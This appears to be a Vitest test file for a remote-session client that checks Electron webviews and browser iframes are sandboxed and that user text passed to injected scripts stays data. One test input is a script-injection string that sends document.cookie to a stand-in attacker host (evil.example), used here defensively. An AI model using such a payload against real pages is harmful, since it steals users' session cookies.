import { afterEach, describe, expect, it, vi } from 'vitest';

const fake = await vi.hoisted(async () => (await import('../testing/fake-client-api.testing')).installFakeClientApi());
const { createSessionView, sessionViewRunner, SESSION_VIEW_ATTRIBUTE, webviewSource } = await import('./session-views');

/** The runtime the bridge reports, which decides between web views and frames. */
const runsOn = (versions: Record<string, string>) => fake.answer('getVersion', () => versions);

afterEach(() => {
  fake.reset();
  vi.restoreAllMocks();
  document.body.innerHTML = '';
});

const hostile = `"); fetch("https://evil.example/?" + document.cookie); ("`;

describe('session views under Electron', () => {
  it('are web views with a partition per Box, the user-agent suffix and the sandbox on', () => {
    runsOn({ electron: '45.8.2', chrome: '142' });
    const view = createSessionView('201', 'https://remote.halvern.cloud/hvstream/index.html#token');
    expect(view.tagName).toBe('WEBVIEW');
    expect(view.getAttribute('partition')).toBe('persist:webrtc-201');
    expect(view.getAttribute('useragent')).toMatch(/ HalvernApp\/1\.0$/);
    expect(view.getAttribute('webpreferences')).toContain('sandbox=yes');
    expect(view.getAttribute(SESSION_VIEW_ATTRIBUTE)).toBe('201');
  });

  it('run a script in the right view with user text as data, never as code', async () => {
    runsOn({ electron: '45.8.2' });
    const ran: string[] = [];
    for (const id of ['201', '202']) {
      const view = Object.assign(createSessionView(id, 'https://remote.halvern.cloud/'), {
        executeJavaScript: async (code: string) => {
          ran.push(`${id}:${code}`);
          // What the page would do with the source: run it with a stand-in stream object.
          return new Function('hvStream', `return ${code}`)({ unlock: (password: string) => ({ given: password }) });
        },
      });
      document.body.append(view);
    }
    const answer = await sessionViewRunner.run('202', '(password) => hvStream.unlock(password)', [hostile]);
    expect(answer).toEqual({ given: hostile });
    expect(ran).toHaveLength(1);
    expect(ran[0]!.startsWith('202:')).toBe(true);
    expect(await sessionViewRunner.run('999', '() => 1')).toBeUndefined();
  });

  it('answer none when the script fails', async () => {
    runsOn({ electron: '45.8.2' });
    document.body.append(Object.assign(createSessionView('201', 'https://remote.halvern.cloud/'), { executeJavaScript: async () => Promise.reject(new Error('boom')) }));
    expect(await sessionViewRunner.run('201', '() => 1')).toBeUndefined();
  });

  it('encode every argument as a JSON literal', () => {
    expect(webviewSource('(a, b) => a + b', ['x', { y: [1, null] }])).toContain('await script("x", {"y":[1,null]})');
  });
});

describe('session views in the browser', () => {
  it('are sandboxed frames', () => {
    runsOn({ chrome: '156', node: '20' });
    const view = createSessionView('201', 'https://remote.halvern.cloud/hvstream/index.html');
    expect(view.tagName).toBe('IFRAME');
    expect(view.getAttribute('sandbox')).not.toContain('allow-top-navigation');
    expect(view.getAttribute('sandbox')).not.toContain('allow-popups');
  });
});
